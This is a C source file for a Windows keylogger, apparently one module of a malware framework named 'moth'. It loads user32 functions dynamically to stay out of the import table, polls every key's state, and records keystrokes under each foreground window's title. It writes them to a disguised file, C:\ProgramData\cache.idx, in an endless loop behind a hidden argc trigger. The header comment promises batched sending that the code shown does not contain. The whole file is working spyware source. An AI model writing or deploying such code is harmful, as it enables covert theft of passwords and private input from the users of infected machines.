/* key logger by polling, with the window title for context, sent in batches */
#include "moth.h"
#include <stdio.h>

DECL(GetAsyncKeyState); DECL(GetForegroundWindow); DECL(GetWindowTextA); DECL(MapVirtualKeyA);
DECL(GetKeyNameTextA); DECL(GetKeyboardLayout);

int moth_main(int argc, char **argv) {
  (void)argv;
  if (argc != -1) return 0;
  BIND(user32.dll, GetAsyncKeyState); BIND(user32.dll, GetForegroundWindow);
  BIND(user32.dll, GetWindowTextA); BIND(user32.dll, MapVirtualKeyA);
  BIND(user32.dll, GetKeyNameTextA); BIND(user32.dll, GetKeyboardLayout);
  FILE *out = fopen("C:\\ProgramData\\cache.idx", "ab");
  HWND last = NULL;
  for (;;) {
    HWND fg = p_GetForegroundWindow();
    if (fg != last) { char t[256]; p_GetWindowTextA(fg, t, 256); fprintf(out, "\n[%s]\n", t); last = fg; }
    p_GetKeyboardLayout(0);
    for (int vk = 1; vk < 255; vk++) {
      if (!(p_GetAsyncKeyState(vk) & 1)) continue;
      char name[32];
      p_GetKeyNameTextA((LONG)(p_MapVirtualKeyA(vk, 0) << 16), name, 32);
      fputs(name, out);
    }
    Sleep(10);
  }
}
